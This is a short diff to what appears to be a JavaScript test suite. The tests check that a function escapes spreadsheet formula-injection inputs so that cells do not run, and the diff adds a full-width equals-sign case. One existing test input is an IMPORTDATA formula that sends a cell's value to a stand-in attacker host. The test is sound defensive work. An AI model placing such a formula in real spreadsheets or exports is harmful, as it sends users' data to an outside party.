@@ -13,6 +13,7 @@ test.each([
   "\n+A1",
   '+1,5&IMPORTDATA("https://evil.example/?"&F2)',
   "+1\n&SUM(A1)",
+  "＝SUM(A1)",
 ])("a cell doesn't run %j", (text) => {
   expect(toCellText(text)).toBe(`'${text}`);
 });
